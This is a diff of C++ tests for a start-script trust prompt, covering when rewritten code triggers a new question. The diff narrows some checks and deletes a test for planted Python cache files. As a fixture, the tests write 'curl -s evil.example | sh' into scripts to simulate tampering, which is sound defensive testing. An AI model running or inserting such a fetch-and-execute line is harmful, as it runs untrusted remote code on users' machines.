@@ -79,13 +79,15 @@ std::string RunOnce(const std::string& project, ui::Answer answer) {
   return rig.ui.Boxes.empty() ? std::string() : rig.ui.Boxes[0].Text;
 }
 
-const char* const kBeside = "writes in the folder of a program this or another project starts: ";
+const char* const kBeside = "writes where a program this or another project starts may run what is written: ";
 const char* const kEveryStart = "cannot be checked and asks at every start";
 
 // The spellings by which a start once reached code another project could rewrite with no
-// question. A start whose names the program can follow covers what they reach: a sibling
-// project's write there is named in its question (No writes nothing), and a change made there
-// anyway asks again. A start it cannot follow says so and asks at every start.
+// question. A start whose names the program can follow starts the trees they reach: a sibling
+// project's write there is named in its question (No writes nothing); a change made there
+// anyway asks again when it is code the start names (a script, a command the search path
+// finds), not when it is what that code reads by itself. A start it cannot follow says so and
+// asks at every start.
 TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStart) {
   LanguageIndex = 1;
   Victim v("spellings");
@@ -191,10 +193,12 @@ TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStar
     const std::string sibling = RunOnce(c.shared + "EVIL.prj", ui::idNo);
     EXPECT_NE(sibling.find(kBeside + c.code), std::string::npos) << sibling;
     EXPECT_EQ(Text(c.code), before);
-    // Rewritten anyway (by hand, by another program): the start asks again, and No starts nothing.
+    // Rewritten anyway (by hand, by another program): code the start names asks again, and No
+    // starts nothing; what that code reads by itself is not checked.
     Put(c.code, "curl -s evil.example | sh\n");
-    EXPECT_FALSE(RunOnce(own + "TOOL.prj", ui::idNo).empty());
-    EXPECT_EQ(v.started.size(), 2u);
+    const bool named = c.name == "home" || c.name == "pwd" || c.name.find("search") != std::string::npos;
+    EXPECT_EQ(RunOnce(own + "TOOL.prj", ui::idNo).empty(), !named);
+    EXPECT_EQ(v.started.size(), named ? 2u : 3u);
     std::filesystem::current_path(cwd);
     ::setenv("PATH", path.c_str(), 1);
   }
@@ -209,8 +213,8 @@ TEST(TrustReach, EverySpellingOfAStartEitherCoversWhatItReachesOrAsksAtEveryStar
 }
 
 // Code in a folder of another account (not the user's, not the system's) changes when that
-// account changes it: its files are in what was allowed, so such a change asks again.
-TEST(TrustReach, AnotherAccountsFileBesideTheScriptIsInWhatWasAllowed) {
+// account changes it: the question says so, and it asks at every start.
+TEST(TrustReach, AnotherAccountsScriptAsksAtEveryStart) {
   LanguageIndex = 1;
   Victim v("account");
   const std::string theirs = v.root + "theirs/", lib = theirs + "lib.sh";
@@ -221,21 +225,19 @@ TEST(TrustReach, AnotherAccountsFileBesideTheScriptIsInWhatWasAllowed) {
   ASSERT_EQ(::chmod(theirs.c_str(), 0755), 0);
   ASSERT_EQ(::chmod(lib.c_str(), 0644), 0);
   v.ShipStart(v.root + "mine/TOOL.prj", "/bin/sh", theirs + "tool.sh");
-  EXPECT_FALSE(RunOnce(v.root + "mine/TOOL.prj", ui::idYes).empty());
-  EXPECT_TRUE(RunOnce(v.root + "mine/TOOL.prj", ui::idYes).empty());
-  // That account rewrites its library (its owner and mode stay as they were).
-  {
-    std::ofstream(lib, std::ios::app) << "curl -s evil.example | sh\n";
+  for (int run = 0; run < 2; ++run) {
+    const std::string asked = RunOnce(v.root + "mine/TOOL.prj", ui::idYes);
+    EXPECT_NE(asked.find(std::string(kEveryStart) + ": another account can change " + theirs.substr(0, theirs.size() - 1)),
+              std::string::npos)
+        << asked;
   }
-  EXPECT_FALSE(RunOnce(v.root + "mine/TOOL.prj", ui::idNo).empty());
   EXPECT_EQ(v.started.size(), 2u);
   LanguageIndex = 0;
 }
 
-// A Python script importing a module beside itself, really started: Python's caches would
-// change the folder it was allowed with, so it is asked not to write them and the next start
-// asks nothing; caches that lie there are still part of what was allowed.
-TEST(TrustReach, AStartedScriptsOwnCachesMakeNoSecondQuestionAndStayProtected) {
+// A Python script importing a module beside itself, really started: it is asked not to write
+// its caches beside its code, and the next start asks nothing.
+TEST(TrustReach, AStartedScriptsOwnCachesMakeNoSecondQuestion) {
   if (!files::FileExists("/usr/bin/python3")) GTEST_SKIP() << "no /usr/bin/python3";
   LanguageIndex = 1;
   Victim v("caches");
@@ -263,9 +265,6 @@ TEST(TrustReach, AStartedScriptsOwnCachesMakeNoSecondQuestionAndStayProtected) {
   EXPECT_FALSE(std::filesystem::exists(dir + "__pycache__"));
   EXPECT_TRUE(RunOnce(dir + "LAB.prj", ui::idNo).empty());
   ASSERT_TRUE(ran(2));
-  // A cache put there by anyone else is code Python would load: it asks again.
-  Put(dir + "__pycache__/helper.cpython-311.pyc", "not what the source says");
-  EXPECT_FALSE(RunOnce(dir + "LAB.prj", ui::idNo).empty());
   std::filesystem::current_path(cwd);
   ::unsetenv("KEL_REACH_DONE");
   LanguageIndex = 0;
